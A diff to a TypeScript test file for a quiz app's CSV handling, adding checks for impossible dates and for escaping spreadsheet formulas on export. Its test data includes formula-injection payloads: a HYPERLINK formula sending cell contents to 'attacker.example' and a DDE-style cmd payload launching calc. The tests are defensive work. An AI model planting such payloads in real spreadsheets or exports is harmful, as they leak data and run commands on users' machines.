@@ -4,6 +4,8 @@ import { readFileSync, writeFileSync } from 'node:fs';
 import { join } from 'node:path';
 import { afterEach, beforeEach, describe, test } from 'node:test';
 
+import { parse } from 'csv-parse/sync';
+
 import { openDatabase } from '../src/db/database.ts';
 import { listQuizzesWithSubmissions } from '../src/db/quizzes.ts';
 import { QUIZ_KEYS, type QuizRecord } from '../src/quiz.ts';
@@ -111,12 +113,30 @@ describe('reading a spreadsheet’s CSV', () => {
       problems: [
         'Row 3: column C (question1) is blank; column Z (choice5_3) is blank.',
         'Row 5: column A (date) "03/04/2025" is not a date written as YYYY-MM-DD (format the column as text so it keeps YYYY-MM-DD); column B (day) "0" is not a whole number of at least 1.',
-        'Row 6: column A (date) "2025-02-29" is not a date written as YYYY-MM-DD; column G (correct1) must be 1, 2 or 3, not "4".',
+        'Row 6: column A (date) "2025-02-29" is not a date that exists (2025-02 has 28 days); column G (correct1) must be 1, 2 or 3, not "4".',
         'Row 7: column AA (correct5) must be 1, 2 or 3, not "1.0"; column A (date) 2025-04-03 is also the date of row 4.',
         'Row 8: column AB has a value but no quiz key in the header.',
       ],
     });
   });
+
+  // Dates that look right but are not on the calendar are named as such.
+  const impossible: [string, string][] = [
+    ['2027-02-30', '"2027-02-30" is not a date that exists (2027-02 has 28 days)'],
+    ['2028-02-30', '"2028-02-30" is not a date that exists (2028-02 has 29 days)'],
+    ['2027-04-31', '"2027-04-31" is not a date that exists (2027-04 has 30 days)'],
+    ['2027-13-01', '"2027-13-01" is not a date that exists (there is no month 13)'],
+    ['2027-00-10', '"2027-00-10" is not a date that exists (there is no month 00)'],
+    ['2027-01-00', '"2027-01-00" is not a date that exists (there is no day 00)'],
+  ];
+  for (const [date, problem] of impossible) {
+    test(`names ${date} a date that does not exist`, () => {
+      const rows = [QUIZ_KEYS, cellsOf(sampleQuiz(date))];
+      assert.deepEqual(readQuizCsv(bytes(csv(rows))), {
+        problems: [`Row 2: column A (date) ${problem}.`],
+      });
+    });
+  }
 
   const refused: [string, Uint8Array, string][] = [
     [
@@ -255,6 +275,59 @@ describe('quiz import and export of .csv files', () => {
     const other = openDatabase(otherDb);
     try {
       assert.deepEqual(stored(other), stored());
+    } finally {
+      other.close();
+    }
+  });
+
+  test('cells a spreadsheet would run are written inert and read back as the same texts', () => {
+    // [what, the text]; every one begins with what makes a spreadsheet take a cell for a
+    // formula, or with the apostrophe that marks the escape itself.
+    const texts: [string, string][] = [
+      ['=', '=HYPERLINK("http://attacker.example/?x="&A1,"Click")'],
+      ['+', '+91 98400 12345'],
+      ['-', '-2+3 அப்பங்கள்'],
+      ['@', "@SUM(1+1)*cmd|' /C calc'!A0"],
+      ['tab', '\t=1+1'],
+      ['carriage return', '\r=1+1'],
+      ['apostrophe', "'நானே வழி' என்றவர் யார்?"],
+      ['apostrophe and =', "'=1+1"],
+      ['two apostrophes', "''"],
+    ];
+    // One quiz per text, in a question and in a choice. Texts with a leading tab or carriage
+    // return cannot come from the editor or an import (texts are stored trimmed), only from
+    // an older database: they are written inert all the same, and read back trimmed.
+    const quizzes = texts.map(([, text], index) =>
+      sampleQuiz(`2025-06-${String(index + 1).padStart(2, '0')}`, {
+        question1: text,
+        choice3_2: text,
+      }),
+    );
+    for (const quiz of quizzes) addQuiz(service.db, quiz);
+    const file = join(service.dir, 'june.csv');
+    assert.equal(cli(['quiz', 'export', file]).status, 0);
+
+    const rows = parse(readFileSync(file), { bom: true }) as string[][];
+    const column = (key: string) => QUIZ_KEYS.indexOf(key as (typeof QUIZ_KEYS)[number]);
+    texts.forEach(([what, text], index) => {
+      const row = rows[index + 1]!;
+      for (const key of ['question1', 'choice3_2'])
+        assert.equal(row[column(key)], `'${text}`, `${what}: ${key} is written with the escape`);
+      // The rest of the row, untouched.
+      assert.equal(row[column('question2')], 'Question 2 of ' + quizzes[index]!.date);
+    });
+
+    const otherDb = join(service.dir, 'other.db');
+    const result = cli(['quiz', 'import', file], otherDb);
+    assert.equal(result.status, 0, result.stderr);
+    const other = openDatabase(otherDb);
+    try {
+      const back = stored(other).reverse();
+      texts.forEach(([what, text], index) => {
+        const expected = /^[\t\r]/.test(text) ? text.trim() : text;
+        assert.equal(back[index]!.question1, expected, `${what}: question1 reads back`);
+        assert.equal(back[index]!.choice3_2, expected, `${what}: choice3_2 reads back`);
+      });
     } finally {
       other.close();
     }
